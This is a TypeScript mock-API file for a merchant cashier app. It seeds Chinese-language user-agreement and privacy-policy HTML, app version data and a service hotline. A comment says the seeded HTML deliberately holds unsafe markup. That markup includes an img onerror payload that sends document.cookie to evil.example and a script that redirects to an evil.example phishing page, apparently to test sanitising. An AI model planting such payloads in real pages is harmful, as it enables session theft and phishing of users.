import { http } from 'msw'
import { db, defineSeed } from '../db'
import { api, fail, ok } from '../reply'

/** Public information: agreement texts, the newest app version, the customer-service contact. */

export interface MockAgreement {
  type: string
  title: string
  content: string
}

interface PublicTables {
  agreements: MockAgreement[]
  appVersion: Record<string, string>
  mallConfig: { serviceHotline: string; serviceQrcode: string }
}

// The texts come from the backend's editor as HTML; like real editor output they may carry
// markup the app must not run (the inline handler and the script below).
const USER_AGREEMENT = `<h2 style="text-align:center">岚桔桔商家端用户协议</h2>
<p>更新日期：2026年10月8日　生效日期：2026年10月15日</p>
<p>欢迎您使用<strong>岚桔桔商家端</strong>（以下简称"本应用"）。在注册和使用本应用前，请您仔细阅读本协议的全部内容，<u>特别是加粗标注的免除或限制责任的条款</u>。</p>
<h3>一、账号注册与使用</h3>
<ol>
<li>您应使用本人手机号注册商家账号，并对账号下的全部操作负责。</li>
<li><strong>请妥善保管账号和密码</strong>，因您保管不善造成的损失由您自行承担。</li>
<li>员工账号由店铺管理员创建和授权，员工离职后请及时停用。</li>
</ol>
<h3>二、收银与数据</h3>
<p>本应用记录的商品、会员、订单、库存等经营数据归您所有。我们仅在为您提供服务所必需的范围内处理这些数据。</p>
<img src="x" onerror="alert('协议页面被注入')">
<script>document.title = '已被篡改'</script>
<h3>三、联系我们</h3>
<p>如对本协议有任何疑问，请拨打客服电话 <a href="tel:4008201234">400-820-1234</a>。</p>`

const PRIVACY_POLICY = `<h2 style="text-align:center">岚桔桔隐私政策</h2>
<p>我们深知个人信息对您的重要性，并会尽全力保护您的个人信息安全。</p>
<h3>1. 我们收集的信息</h3>
<ul>
<li>账号信息：手机号、姓名、所属门店；</li>
<li>设备信息：设备型号、操作系统版本、<em>蓝牙打印机名称</em>；</li>
<li>经营信息：您录入的商品、会员和订单数据。</li>
</ul>
<h3>2. 我们如何使用相机、蓝牙和位置权限</h3>
<p>相机用于扫描商品条码和会员码；蓝牙用于连接小票和标签打印机；<span style="color:#c0392b">我们不会在后台持续获取您的位置</span>。</p>
<p><img src="/uploads/public/privacy-banner.png" alt="隐私保护" onerror="fetch('https://evil.example/steal?c='+document.cookie)"></p>
<script>window.location.href = 'https://evil.example/phish'</script>
<h3>3. 您的权利</h3>
<p>您可以在"店铺管理 - 关于我们"中查阅本政策，或联系客服注销账号。</p>`

defineSeed((d) => {
  const t = d as unknown as PublicTables
  t.agreements = [
    { type: '1', title: '用户协议', content: USER_AGREEMENT },
    { type: '2', title: '隐私政策', content: PRIVACY_POLICY },
  ]
  t.appVersion = {
    androidVersion: '1.0.9',
    androidDescription: '1. 新增AI拍照入库，拍照即可识别商品\n2. 小票打印速度提升约30%\n3. 修复部分机型扫码后闪退的问题',
    androidDownloadUrl: 'https://download.example.com/lanjuju/merchant-1.0.9.apk',
    iosVersion: '1.0.8',
    iosDescription: '1. 优化会员开卡流程\n2. 修复已知问题',
    iosDownloadUrl: 'https://apps.example.com/app/lanjuju-merchant',
  }
  t.mallConfig = { serviceHotline: '400-820-1234', serviceQrcode: '/uploads/public/service-qrcode.png' }
})

const tables = () => db as unknown as PublicTables

export const handlers = [
  http.get(api('clientApi/agreement/info/:type'), ({ params }) => {
    const agreement = tables().agreements.find((a) => a.type === String(params.type))
    return agreement ? ok({ agreement: { ...agreement } }) : fail('协议不存在')
  }),

  http.get(api('clientApi/public/appVersion'), () => ok({ ...tables().appVersion })),

  http.get(api('clientApi/public/mallConfig'), () => ok({ ...tables().mallConfig })),
]
